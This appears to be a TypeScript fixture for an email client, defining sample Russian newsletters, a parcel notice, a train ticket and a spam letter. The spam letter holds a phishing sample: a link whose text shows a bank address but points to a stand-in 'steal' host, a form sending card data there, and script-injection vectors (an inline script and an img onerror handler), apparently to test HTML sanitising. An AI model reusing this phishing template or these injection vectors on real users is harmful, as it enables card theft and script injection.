import type { Conversation } from './letter.ts';
import { courier, paintShop, railway, stranger, vestnik } from './people.ts';

const picture = (name: string) => `https://images.example.com/${name}.jpg`;

const exhibitions = [
  [
    'Графика, которую не показывали сорок лет',
    'Ночной показ в пятницу, вход до одиннадцати вечера.',
    'grafika',
  ],
  ['Фарфор и лёд', 'Двенадцать сервизов и один настоящий ледник в соседнем зале.', 'farfor'],
  ['Комната с видом', 'Окна, которые художники писали в самые скучные дни своей жизни.', 'okna'],
] as const;

const prices = [
  ['Охра светлая, 46 мл', '420 ₽', '336 ₽'],
  ['Кобальт синий, 46 мл', '890 ₽', '712 ₽'],
  ['Кисть «белка» № 8', '650 ₽', '520 ₽'],
  ['Бумага 300 г/м², 20 листов', '1 940 ₽', '1 552 ₽'],
] as const;

/** Newsletters as companies send them: layout tables, pictures from the network and a tracking pixel. */
export const newsletters: Conversation[] = [
  {
    subject: 'Что смотреть в этом месяце: семь новых экспозиций',
    letters: [
      {
        from: vestnik,
        ago: '1d 09:00',
        text: 'Графика, которую не показывали сорок лет, ночной показ в пятницу и ещё пять поводов выйти из дома.',
        html: `<body style="margin:0;background:#f3f0ea"><table width="100%" cellpadding="0" cellspacing="0" bgcolor="#f3f0ea"><tr><td align="center">
<table width="600" cellpadding="0" cellspacing="0" bgcolor="#ffffff" style="font-family:Georgia,serif;color:#2b2622">
<tr><td style="padding:28px 32px 12px;font-size:13px;letter-spacing:2px;color:#8a6a3c">МУЗЕЙНЫЙ ВЕСТНИК</td></tr>
<tr><td><img src="${picture('cover')}" width="600" height="280" alt="Зал графики вечером"></td></tr>
<tr><td style="padding:24px 32px"><h1 style="margin:0 0 12px;font-size:30px">Что смотреть в этом месяце</h1>
<p style="font-size:17px;line-height:1.5">Графика, которую не показывали сорок лет, ночной показ в пятницу и ещё пять поводов выйти из дома.</p></td></tr>
${exhibitions
  .map(
    ([
      title,
      text,
      name,
    ]) => `<tr><td style="padding:0 32px 24px"><table width="100%" cellpadding="0" cellspacing="0"><tr>
<td width="170" valign="top"><img src="${picture(name)}" width="150" height="110" alt="${title}"></td>
<td valign="top"><h2 style="margin:0 0 6px;font-size:20px">${title}</h2><p style="margin:0 0 8px;line-height:1.45">${text}</p><a href="https://muzey.example/${name}" style="color:#c2452d">Подробнее</a></td></tr></table></td></tr>`,
  )
  .join('\n')}
<tr><td align="center" style="padding:8px 32px 32px"><a href="https://muzey.example/bilety" style="display:inline-block;padding:14px 28px;background:#c2452d;color:#ffffff;text-decoration:none;font-family:Arial,sans-serif">Купить билет</a></td></tr>
<tr><td style="padding:20px 32px;background:#2b2622;color:#cfc6b8;font:12px Arial,sans-serif">Вы получаете это письмо, потому что были у нас в гостях. <a href="https://muzey.example/otpiska" style="color:#ffffff">Отписаться</a></td></tr>
</table></td></tr></table><img src="https://count.example.com/open?u=4711" width="1" height="1" alt=""></body>`,
      },
    ],
  },
  {
    subject: 'Минус 20 % на краски до воскресенья',
    letters: [
      {
        from: paintShop,
        ago: '3d 07:30',
        unread: true,
        text: 'Охра, кобальт, кисти и бумага: цены недели в одном письме.',
        html: `<div style="font-family:Arial,sans-serif;max-width:560px"><img src="${picture('kraski')}" width="560" alt="Краски на полке">
<h1 style="color:#a65a1f">Цены недели</h1><table width="100%" cellpadding="8" border="0"><tr style="background:#a65a1f;color:#fff"><th align="left">Товар</th><th align="right">Было</th><th align="right">Стало</th></tr>
${prices.map(([name, before, after]) => `<tr><td>${name}</td><td align="right"><s>${before}</s></td><td align="right"><b>${after}</b></td></tr>`).join('\n')}
</table><p>Промокод <code>OHRA20</code> действует до воскресенья.</p><p style="font-size:12px;color:#777">Не хотите писем? <a href="https://ohra.example/otpiska">Отпишитесь</a>, мы не обидимся.</p></div>`,
      },
    ],
  },
  {
    subject: 'Посылка 8054-77 прибыла в пункт выдачи',
    letters: [
      {
        from: courier,
        ago: '3d 16:42',
        text: `Посылка 8054-77 ждёт вас до конца недели.

Пункт выдачи: Набережная, 12, вход со двора
Часы работы: 9:00–21:00
Код получения: 4182`,
      },
    ],
  },
  {
    subject: 'Электронный билет: Москва – Казань, вагон 7',
    letters: [
      {
        from: railway,
        ago: '1d 08:45',
        text: `Ваш заказ оплачен.

Поезд 24, вагон 7, места 31 и 34. Отправление в 7:38 со второго пути, прибытие в 18:55.

Покажите проводнику паспорт, распечатывать билет не нужно.`,
        html: `<table width="520" cellpadding="10" style="font-family:Arial,sans-serif;border:1px solid #cbd5e1"><tr bgcolor="#0f4c81"><td colspan="2" style="color:#fff;font-size:20px">Москва → Казань</td></tr>
<tr><td>Отправление<br><b>7:38</b>, путь 2</td><td>Прибытие<br><b>18:55</b></td></tr><tr><td>Поезд<br><b>24</b></td><td>Вагон 7, места<br><b>31, 34</b></td></tr>
<tr><td colspan="2" style="color:#64748b">Покажите проводнику паспорт, распечатывать билет не нужно.</td></tr></table>`,
      },
    ],
  },
  {
    subject: 'Ваша карта заблокирована!!!',
    letters: [
      {
        from: stranger,
        ago: '4d 03:14',
        unread: true,
        folder: 'Спам',
        text: 'Подтвердите данные карты в течение 15 минут.',
        html: `<h1 style="color:red">Карта заблокирована</h1><p>Подтвердите данные в течение 15 минут: <a href="https://login.example.net/steal">https://bank.example</a></p>
<form action="https://login.example.net/steal"><input name="card"><button>Подтвердить</button></form><script>document.body.innerHTML = 'Скрипт письма выполнен';</script><img src="x" onerror="document.title='Скрипт письма выполнен'">`,
      },
    ],
  },
];
